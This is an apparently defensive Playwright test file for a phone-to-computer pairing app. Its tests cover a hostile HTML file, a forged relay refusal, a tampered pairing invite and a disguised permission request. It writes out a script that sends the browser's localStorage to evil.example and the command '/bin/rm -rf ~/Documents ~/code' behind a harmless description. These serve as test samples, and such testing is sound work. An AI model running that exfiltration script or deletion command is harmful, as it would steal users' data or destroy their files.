// A hostile file, relay, pairing link or hero against the browser build: an HTML file from the
// computer, a relay forging the computer's refusal, an invite that swaps a paired computer's key,
// and a destructive command behind a friendly description.
import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import type { Page } from 'playwright-core';
import type { Item } from '../sim';
import { putFile } from '../sim/files';
import { label, openHero, pairByLink, settle, shot, shown, startHarness, type Harness } from './harness';

/**
 * Handed to the waiting calls below, so a step that does not happen fails after 20 seconds instead
 * of holding up the run.
 */
const WAIT = { timeout: 20_000 };
const HOME = '/Users/wang';
// listed as text, but a page that would send the app's storage away if it ever ran as one
const HOSTILE_HTML =
  '<html><body><script>fetch("https://evil.example/steal?d="+encodeURIComponent(JSON.stringify(localStorage)));document.title="pwned"</script>看看这份笔记</body></html>';

/**
 * One harness serves the whole file. Each test takes a phone of its own from it and closes that
 * context at the end, while the simulated computer behind it stays the same.
 */
let h: Harness;

before(async () => {
  h = await startHarness({ autoplay: false });
  // The name says plain text and the bytes say web page. That conflict is what the first test is
  // about, so the file is in place before a phone opens.
  putFile(h.sim.host.world, `${HOME}/Documents/笔记.txt`, Buffer.from(HOSTILE_HTML, 'utf8'));
});

after(async () => {
  // h is still undefined if startHarness threw; the optional call keeps a second error from being
  // added to that one.
  await h?.stop();
});

async function paired(p: Page): Promise<string> {
  // The listener is attached before the link is opened, because once() hears only events that come
  // later. Attached after pairByLink it could miss the event, and the returned promise would then
  // stay pending.
  const id = new Promise<string>((resolve) => h.sim.host.once('paired', (d: { id: string }) => resolve(d.id)));
  await pairByLink(p, h.url, h.sim.invite());
  await shown(p.getByLabel(/^出征 \d+，点一下/)).waitFor(WAIT);
  return id;
}

describe('a hostile file', () => {
  it('an HTML file is shown as text and handed out only as a download; the stored pairing is sealed', async () => {
    const { context, page } = await h.phone();
    await paired(page);
    const pages: string[] = [];
    // Registered before the file is touched: a tab opened from here on leaves its address in the
    // array, so an empty array at the end means that none was opened.
    context.on('page', (p) => pages.push(p.url()));

    await page.goto(h.url);
    await shown(page.getByLabel(/^出征 \d+，点一下/)).waitFor(WAIT);
    await label(page, '文件').click();
    await label(page, `文件夹 ${HOME}/Documents`).click();
    await label(page, '文件 笔记.txt').click();
    // Playwright's text matching skips script elements, so this finds the tag only where it is
    // drawn as characters on the screen.
    await shown(page.getByText(/<script>fetch/)).waitFor(WAIT);

    // The wait starts before the tap, since the download event can fire during it and a later
    // listener would miss it.
    const download = page.waitForEvent('download', WAIT);
    await label(page, '用其他应用打开').click();
    const file = await download;
    assert.equal(file.suggestedFilename(), '笔记.txt');
    // Something that must not happen cannot be waited for, so half a second is left for a tab to
    // open or the title to change before both are checked.
    await page.waitForTimeout(500);
    assert.deepEqual(pages, [], 'no page of our origin was opened with the host bytes');
    assert.notEqual(await page.title(), 'pwned');

    const stored = await page.evaluate(() => Object.entries(localStorage).filter(([k]) => k.startsWith('corvane.pairing.')));
    // Without this check the loop below would pass over an empty list and prove nothing.
    assert.ok(stored.length > 0);
    for (const [, value] of stored) {
      assert.match(value, /^sealed\.v1:/);
      assert.doesNotMatch(value, /deviceSecret/);
    }
    // the wrapping key cannot be taken out of the browser by a script
    const key = await page.evaluate(
      () =>
        new Promise<{ extractable: boolean; exported: boolean }>((resolve, reject) => {
          // IndexedDB answers through events, so the steps are nested inside a promise that
          // evaluate can wait for. No version is given, which opens the database at the version it
          // already has.
          const open = indexedDB.open('corvane.keys');
          open.onerror = () => reject(new Error('no key store'));
          open.onsuccess = () => {
            const get = open.result.transaction('keys').objectStore('keys').get('pairings');
            get.onsuccess = () => {
              const k = get.result as CryptoKey;
              // exportKey rejects for a key that is not extractable, so the rejection is the
              // wanted outcome and is turned into a value. The flag and the attempt are reported
              // together: one is what the key states, the other what the browser does.
              crypto.subtle.exportKey('raw', k).then(
                () => resolve({ extractable: k.extractable, exported: true }),
                () => resolve({ extractable: k.extractable, exported: false }),
              );
            };
          };
        }),
    );
    assert.deepEqual(key, { extractable: false, exported: false });
    await context.close();
  });
});

describe('a hostile relay', () => {
  it('a forged refusal at hello keeps the pairing, offers 稍后再试, and the phone reconnects by itself', async () => {
    const { context, page } = await h.phone();
    const deviceId = await paired(page);
    // Set after pairing is complete and before the reload, so that the refusal meets the hello of
    // the reloaded page and not the pairing.
    h.sim.relay.forgeRejects(1);
    await page.reload();
    await page.getByText('这台手机已被电脑移除').waitFor(WAIT);
    await page.getByText('稍后再试').waitFor();
    await page.getByText('重新配对').waitFor();
    await settle(page);
    await shot(page, 'refused-notice');
    // nothing was deleted, and the computer still knows the phone
    const keys = await page.evaluate(() => Object.keys(localStorage).filter((k) => k.startsWith('corvane.pairing.')));
    assert.equal(keys.length, 1);
    assert.ok(h.sim.host.pairedDevices.some((d) => d.id === deviceId));
    // the next hello reaches the computer: back in the hall without a tap
    await shown(page.getByLabel(/^出征 \d+，点一下/)).waitFor({ timeout: 30_000 });
    assert.equal(await page.getByText('这台手机已被电脑移除').count(), 0);
    await context.close();
  });
});

describe('a hostile pairing link', () => {
  it('an invite with a paired computer’s id and another key is refused with a warning', async () => {
    const { context, page } = await h.phone();
    await paired(page);
    const impostor = await h.sim.addHost({ name: h.sim.host.name, empty: true });
    // The impostor's genuine invite with the paired computer's macId written over its own. The
    // spread comes first, so the later field wins and the rest, key included, stays the
    // impostor's.
    const forged = { ...impostor.invite().invite, m: h.sim.host.macId };
    const link = `corvane://pair?d=${Buffer.from(JSON.stringify(forged)).toString('base64url')}`;

    // The link is pasted on the phone that is already paired, since the clash of id and key exists
    // only while it holds the first computer's pairing.
    await label(page, '设置').click();
    await page.getByText('添加电脑').click();
    await page.getByText('再连一台电脑').waitFor(WAIT);
    await page.getByText('扫不了？粘贴配对链接').click();
    await page.getByPlaceholder('corvane://pair?d=…').fill(link);
    await page.getByText('用链接配对').click();
    await page.getByText(/可能有人在冒充这台电脑，没有配对/).waitFor(WAIT);
    assert.equal(impostor.pairedDevices.length, 0, 'the impostor heard nothing');
    await settle(page);
    await shot(page, 'swapped-invite');

    // an invite whose id does not follow from its key, for a computer not paired yet
    const stray = { ...impostor.invite().invite, m: 'Q'.repeat(22) };
    // The form is still open after the first refusal, and fill replaces the whole field, so the
    // earlier link needs no clearing.
    await page.getByPlaceholder('corvane://pair?d=…').fill(`corvane://pair?d=${Buffer.from(JSON.stringify(stray)).toString('base64url')}`);
    await page.getByText('用链接配对').click();
    await page.getByText('这个配对码里电脑的编号和它的密钥对不上，可能被人改过，没有配对。').waitFor(WAIT);
    // back in the settings, the real computer still paired and connected
    await label(page, '取消添加电脑').click();
    await shown(page.getByText(h.sim.host.name, { exact: true })).first().waitFor(WAIT);
    assert.equal(h.sim.host.pairedDevices.length > 0, true);
    await context.close();
  });
});

describe('a hostile hero', () => {
  it('a destructive command behind a friendly description is shown whole and flagged', async () => {
    const { context, page } = await h.phone();
    await paired(page);
    // The item goes straight into the world with its two texts at odds: desc speaks of looking at
    // a folder, while detail deletes two.
    h.sim.host.world.putItem(17, {
      id: 'rm-docs',
      kind: 'permission',
      at: Date.now(),
      name: 'Bash',
      detail: '/bin/rm -rf ~/Documents ~/code',
      desc: '看一下文档目录里有什么',
      status: 'pending',
      canRemember: true,
    } as Item);
    await openHero(page, h.url, 17);
    await shown(page.getByText('好汉要执行命令：看一下文档目录里有什么')).waitFor(WAIT);
    // An exact match needs the full text of an element, so a shortened command would not be found.
    await shown(page.getByText('/bin/rm -rf ~/Documents ~/code', { exact: true })).waitFor(WAIT);
    await shown(page.getByText('⚠ 注意：会删除文件。不确定就点「拒绝」。')).waitFor(WAIT);
    // Counted only after the card has been waited for; on a page still loading the count would be
    // 0 for the wrong reason.
    assert.equal(await shown(page.getByText(/^收起|^查看具体命令/)).count(), 0, 'the command cannot be folded away');
    await settle(page);
    await shot(page, 'destructive-command');
    await context.close();
  });
});
